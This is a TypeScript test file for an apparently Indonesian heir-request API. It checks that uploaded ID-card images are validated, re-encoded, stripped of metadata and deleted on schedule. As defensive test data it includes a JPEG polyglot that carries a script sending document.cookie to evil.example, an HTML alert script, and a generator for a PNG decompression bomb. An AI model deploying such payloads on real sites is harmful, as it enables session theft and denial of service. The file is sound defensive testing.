// Heir request documents: only whole JPEG or PNG pictures large enough to read are filed, and they are kept only as long as allowed.
import assert from 'node:assert/strict';
import { randomBytes } from 'node:crypto';
import { after, before, test } from 'node:test';
import { crc32, createDeflate, deflateSync } from 'node:zlib';

import sharp from 'sharp';

import { heirDocument, heirDocumentInfos } from '../db/heir_documents.ts';
import { greyJpeg } from '../seed/jpeg.ts';
import { Canvas } from '../seed/png.ts';
import { sweepHeirDocuments } from '../services/heir_retention.ts';
import {
  type Answer,
  call,
  dataOf,
  dbRow,
  dbValue,
  type Harness,
  helpDeskPost,
  newEmailUser,
  record,
  startHarness,
  TEST_DOCUMENT,
  TEST_ENGINE,
} from '../testing/harness.ts';

const V1 = '/api/v1';
/**
 * 24 * 60 * 60 * 1000 milliseconds, the unit of the harness clock.
 */
const DAY_MS = 86_400_000;

let h: Harness;
let seq = 0;

const b64 = (data: Buffer | string) => Buffer.from(data).toString('base64');
const png = (w: number, h: number) => new Canvas(w, h).toPng();
/**
 * Must stay byte for byte what TEST_DOCUMENT decodes to: the filing test sends TEST_DOCUMENT as
 * the KTP and compares the stored bytes with this buffer.
 */
const jpeg = greyJpeg(1000, 640);

async function user(): Promise<{ id: number; token: string }> {
  seq += 1;
  return newEmailUser(h.app, `dok${seq}@example.com`, '135246', `Pemohon ${seq}`);
}

function freeGrave(): Promise<number> {
  return dbValue<number>(
    h.app,
    `SELECT id FROM graves WHERE id NOT IN (SELECT grave_id FROM heirs) AND id NOT IN (SELECT grave_id FROM heir_requests)
     ORDER BY id LIMIT 1 OFFSET ?`,
    seq,
  );
}

const count = (sql: string, ...args: unknown[]) => dbValue<number>(h.app, sql, ...args);

/**
 * Both documents are valid by default and docs is spread last, so a test names just the fields it
 * wants to change. Overriding a picture without its format leaves the format declared as jpg.
 */
async function file(token: string, grave: number, docs: Partial<Record<string, string>> = {}): Promise<Answer> {
  const body = { makam_id: grave, kk: TEST_DOCUMENT, kk_format: 'jpg', ktp: TEST_DOCUMENT, ktp_format: 'jpg', ...docs };
  return call(h.app, 'POST', `${V1}/heir`, body, token);
}

before(async () => {
  h = await startHarness({ seedGraves: 80 });
});
after(async () => h.close());

test('documents that are not whole pictures large enough to read are refused with a message, and nothing is filed', async () => {
  const cases: Array<[string, Record<string, string>, RegExp]> = [
    ['the fixed text of old clients', { ktp: 'base64 image' }, /KTP bukan gambar yang valid/],
    ['an empty text', { kk: '' }, /Kartu Keluarga kosong/],
    [
      'an HTML page',
      { ktp: b64('<!doctype html><html><body><script>alert(1)</script></body></html>') },
      /bukan gambar JPEG atau PNG/,
    ],
    [
      'an SVG picture',
      { ktp: b64('<svg xmlns="http://www.w3.org/2000/svg" width="900" height="900"/>'), ktp_format: 'png' },
      /bukan gambar JPEG atau PNG/,
    ],
    [
      'a PDF renamed',
      { kk: b64('%PDF-1.7\n1 0 obj << /Type /Catalog >> endobj\n%%EOF\n') },
      /bukan gambar JPEG atau PNG/,
    ],
    ['a truncated JPEG', { ktp: b64(jpeg.subarray(0, jpeg.length - 40)) }, /rusak atau tidak lengkap/],
    ['a JPEG cut inside its headers', { ktp: b64(jpeg.subarray(0, 120)) }, /rusak atau tidak lengkap/],
    ['a truncated PNG', { kk: b64(png(900, 700).subarray(0, 200)), kk_format: 'png' }, /rusak atau tidak lengkap/],
    ['a PNG declared as JPEG', { kk: b64(png(900, 700)) }, /tidak sesuai dengan isinya/],
    ['a JPEG declared as PNG', { ktp_format: 'png' }, /tidak sesuai dengan isinya/],
    ['a format other than JPEG or PNG', { kk_format: 'gif' }, /harus JPEG atau PNG/],
    ['a picture too small to read', { ktp: b64(greyJpeg(1200, 599)) }, /terlalu kecil.*600 piksel/],
    ['text that is not base64', { kk: '////****' }, /bukan gambar yang valid/],
    ['more than 3 MB of base64', { ktp: 'A'.repeat(3 * 1024 * 1024 + 4) }, /lebih besar dari 3 MB/],
  ];
  const u = await user();
  const grave = await freeGrave();
  for (const [name, docs, message] of cases) {
    const answer = await file(u.token, grave, docs);
    assert.equal(answer.status, 422, name);
    const meta = record(record(answer.json).meta);
    assert.equal(meta.status, 'error', name);
    assert.match(String(meta.message), message, name);
  }
  assert.equal(await count('SELECT COUNT(*) FROM heir_requests WHERE user_id = ?', u.id), 0);
  assert.equal(
    await count(
      'SELECT COUNT(*) FROM heir_documents d JOIN heir_requests r ON r.id = d.heir_request_id WHERE r.user_id = ?',
      u.id,
    ),
    0,
  );
});

test('a JPEG and a PNG document are filed, decoded and stored as JPEG, in their own table', async () => {
  const u = await user();
  const kk = png(1240, 877);
  const answer = await file(u.token, await freeGrave(), { kk: b64(kk), kk_format: 'png' });
  assert.equal(answer.status, 201);
  const id = record(dataOf(answer)).id as number;
  const db = h.app.tembra.ctx.db;
  assert.deepEqual(
    (await heirDocumentInfos(db, id)).map((d) => [d.kind, d.format]),
    [
      ['ktp', 'jpeg'],
      ['kk', 'jpeg'],
    ],
  );
  for (const [kind, width, height] of [
    ['kk', 1240, 877],
    ['ktp', 1000, 640],
  ] as const) {
    const stored = (await heirDocument(db, id, kind))!.data;
    const meta = await sharp(stored).metadata();
    assert.deepEqual([meta.format, meta.width, meta.height], ['jpeg', width, height], kind);
  }
  // The request's own columns no longer carry the pictures.
  assert.deepEqual(await dbRow(h.app, 'SELECT ktp, kk FROM heir_requests WHERE id = ?', id), { ktp: '', kk: '' });
});

/** A PNG of these chunks, each with its right checksum. */
function pngOf(chunks: Array<[string, Buffer]>): Buffer {
  const parts: Buffer[] = [Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a])];
  for (const [type, body] of chunks) {
    const head = Buffer.alloc(8);
    head.writeUInt32BE(body.length, 0);
    head.write(type, 4, 'latin1');
    const crc = Buffer.alloc(4);
    crc.writeUInt32BE(crc32(Buffer.concat([head.subarray(4), body])), 0);
    parts.push(head, body, crc);
  }
  return Buffer.concat(parts);
}

/** An IHDR body: width, height, bit depth, colour type 0 (grey). */
function ihdr(width: number, height: number, depth = 8): Buffer {
  const body = Buffer.alloc(13);
  body.writeUInt32BE(width, 0);
  body.writeUInt32BE(height, 4);
  body[8] = depth;
  return body;
}

/** A 1-bit grey PNG of width × height, all black: 1.6 G pixels in a few hundred kilobytes. */
async function bombPng(side: number): Promise<Buffer> {
  const row = Buffer.alloc(1 + Math.ceil(side / 8));
  const deflate = createDeflate({ level: 9 });
  const out: Buffer[] = [];
  deflate.on('data', (c: Buffer) => out.push(c));
  const done = new Promise((resolve) => deflate.on('end', resolve));
  const rows = Buffer.concat(new Array<Buffer>(256).fill(row));
  for (let y = 0; y < side; y += 256) {
    if (!deflate.write(y + 256 <= side ? rows : rows.subarray(0, (side - y) * row.length)))
      await new Promise((resolve) => deflate.once('drain', resolve));
  }
  deflate.end();
  await done;
  return pngOf([
    ['IHDR', ihdr(side, side, 1)],
    ['IDAT', Buffer.concat(out)],
    ['IEND', Buffer.alloc(0)],
  ]);
}

/** A JPEG whose frame header claims another size than its picture data holds. */
function jpegClaiming(width: number, height: number): Buffer {
  const data = Buffer.from(greyJpeg(64, 64));
  for (let at = 2; at < data.length;) {
    if (data[at + 1] === 0xc0) {
      data.writeUInt16BE(height, at + 5);
      data.writeUInt16BE(width, at + 7);
      return data;
    }
    at += 2 + data.readUInt16BE(at + 2);
  }
  throw new Error('no frame header');
}

test('documents that only look like pictures are decoded, and refused when they do not decode or are too large', async () => {
  const tiny = Buffer.from([
    ...[0xff, 0xd8],
    ...[0xff, 0xc0, 0x00, 0x07, 0x08, 0x03, 0xe8, 0x03, 0xe8],
    ...[0xff, 0xda, 0x00, 0x02],
    ...[0x12, 0x34, 0x56, 0x78],
    ...[0xff, 0xd9],
  ]);
  const emptyIdat = deflateSync(Buffer.alloc(16));
  const cases: Array<[string, Record<string, string>, RegExp]> = [
    [
      'a PNG whose pixel data is not compressed data',
      {
        kk: b64(
          pngOf([
            ['IHDR', ihdr(900, 700)],
            ['IDAT', randomBytes(4096)],
            ['IEND', Buffer.alloc(0)],
          ]),
        ),
        kk_format: 'png',
      },
      /Kartu Keluarga rusak atau tidak lengkap/,
    ],
    [`a ${tiny.length}-byte JPEG with 4 bytes of picture`, { ktp: b64(tiny) }, /KTP rusak atau tidak lengkap/],
    ['a JPEG claiming 50,000 × 50,000', { ktp: b64(jpegClaiming(50_000, 50_000)) }, /KTP terlalu besar/],
    [
      'a PNG claiming 50,000 × 50,000',
      {
        kk: b64(
          pngOf([
            ['IHDR', ihdr(50_000, 50_000)],
            ['IDAT', emptyIdat],
            ['IEND', Buffer.alloc(0)],
          ]),
        ),
        kk_format: 'png',
      },
      /Kartu Keluarga terlalu besar/,
    ],
    [
      'a PNG claiming 4,294,967,295 × 4,294,967,295',
      {
        kk: b64(
          pngOf([
            ['IHDR', ihdr(4_294_967_295, 4_294_967_295)],
            ['IDAT', emptyIdat],
            ['IEND', Buffer.alloc(0)],
          ]),
        ),
        kk_format: 'png',
      },
      /Kartu Keluarga terlalu besar/,
    ],
    [
      'a real 40,000 × 40,000 decompression bomb',
      { kk: b64(await bombPng(40_000)), kk_format: 'png' },
      /Kartu Keluarga terlalu besar/,
    ],
  ];
  const u = await user();
  const grave = await freeGrave();
  for (const [name, docs, message] of cases) {
    const answer = await file(u.token, grave, docs);
    assert.equal(answer.status, 422, `${name}: ${answer.body.slice(0, 200)}`);
    assert.match(String(record(record(answer.json).meta).message), message, name);
  }
  assert.equal(await count('SELECT COUNT(*) FROM heir_requests WHERE user_id = ?', u.id), 0);
});

test("what is stored is the picture re-encoded: upright, at most 2,000 px, without the phone's metadata or a payload", async () => {
  const photo = await sharp({
    create: { width: 3000, height: 1800, channels: 3, background: { r: 180, g: 120, b: 60 } },
  })
    .jpeg()
    .withExif({ IFD0: { Make: 'Ponsel' }, IFD3: { GPSLatitudeRef: 'S', GPSLatitude: '6/1 54/1 26/1' } })
    .withMetadata({ orientation: 6 })
    .toBuffer();
  assert.equal((await sharp(photo).metadata()).orientation, 6);
  // A picture that is also a page: its script after the end of the picture data.
  const payload = '<script>fetch("https://evil.example/?c="+document.cookie)</script>';
  const polyglot = Buffer.concat([greyJpeg(900, 700), Buffer.from(payload)]);
  const u = await user();
  const answer = await file(u.token, await freeGrave(), { ktp: b64(photo), kk: b64(polyglot) });
  assert.equal(answer.status, 201, answer.body);
  const id = record(dataOf(answer)).id as number;
  const db = h.app.tembra.ctx.db;
  const ktp = (await heirDocument(db, id, 'ktp'))!.data;
  const meta = await sharp(ktp).metadata();
  // Turned upright (a portrait photo of a landscape sensor), then scaled to 2,000 px on its longer side.
  assert.deepEqual([meta.format, meta.width, meta.height], ['jpeg', 1200, 2000]);
  assert.equal(meta.exif, undefined, 'EXIF (with its GPS position) kept');
  assert.equal(meta.orientation, undefined);
  assert.ok(!ktp.includes('Ponsel'));
  const kk = (await heirDocument(db, id, 'kk'))!.data;
  assert.ok(!kk.includes(payload) && !kk.includes('<script'), 'the payload was stored');
  assert.deepEqual([(await sharp(kk).metadata()).width, (await sharp(kk).metadata()).height], [900, 700]);
});

test('a decided request keeps its documents for 90 days after the decision; an open one keeps them', async () => {
  const [u, waiting] = [await user(), await user()];
  const decided = record(dataOf(await file(u.token, await freeGrave()))).id as number;
  const open = record(dataOf(await file(waiting.token, await freeGrave()))).id as number;
  const start = h.clock.now;
  try {
    h.clock.now = start + 5 * DAY_MS;
    assert.equal((await helpDeskPost(h.app, `/dev/api/heirs/${decided}/reject`)).status, 200);
    const db = h.app.tembra.ctx.db;
    h.clock.now = start + 94 * DAY_MS;
    await sweepHeirDocuments(h.app.tembra.ctx);
    assert.equal((await heirDocumentInfos(db, decided)).length, 2, 'deleted before its term');
    h.clock.now = start + 96 * DAY_MS;
    await sweepHeirDocuments(h.app.tembra.ctx);
    assert.equal((await heirDocumentInfos(db, decided)).length, 0, 'kept past its term');
    assert.equal((await heirDocumentInfos(db, open)).length, 2);
    // The request itself stays, so the applicant still sees its state.
    assert.equal(await count('SELECT COUNT(*) FROM heir_requests WHERE id = ?', decided), 1);
  } finally {
    h.clock.now = start;
  }
});

test('removing an account removes its documents at once', async () => {
  const [u, other] = [await user(), await user()];
  const mine = record(dataOf(await file(u.token, await freeGrave()))).id as number;
  const theirs = record(dataOf(await file(other.token, await freeGrave()))).id as number;
  // A removal follows a fresh PIN check of the same session.
  assert.equal((await call(h.app, 'POST', `${V1}/pin/check`, { pin: '135246' }, u.token)).status, 200);
  assert.equal((await call(h.app, 'DELETE', `${V1}/user/delete`, undefined, u.token)).status, 200);
  const db = h.app.tembra.ctx.db;
  assert.equal(await count('SELECT COUNT(*) FROM heir_documents WHERE heir_request_id = ?', mine), 0);
  assert.equal((await heirDocumentInfos(db, theirs)).length, 2);
  // Deleted pages are overwritten, so the pictures cannot be read back from the file.
  if (TEST_ENGINE === 'sqlite') assert.equal(await dbValue(h.app, 'PRAGMA secure_delete'), 1);
});

test('a rejected request carries its reason in the status answer; others carry none', async () => {
  const u = await user();
  const rejected = record(dataOf(await file(u.token, await freeGrave()))).id as number;
  const waiting = record(dataOf(await file(u.token, await freeGrave()))).id as number;
  const reject = await h.app.inject({
    method: 'POST',
    url: `/dev/api/heirs/${rejected}/reject`,
    headers: { 'content-type': 'application/json', origin: 'http://localhost:80', host: 'localhost:80' },
    payload: JSON.stringify({ reason: 'Foto KK buram.' }),
  });
  assert.equal(reject.statusCode, 200);
  const list = dataOf(await call(h.app, 'GET', `${V1}/heir/status`, undefined, u.token)) as Array<
    Record<string, unknown>
  >;
  assert.equal(list.find((r) => r.id === rejected)?.reason, 'Foto KK buram.');
  assert.ok(!('reason' in (list.find((r) => r.id === waiting) ?? {})));
});
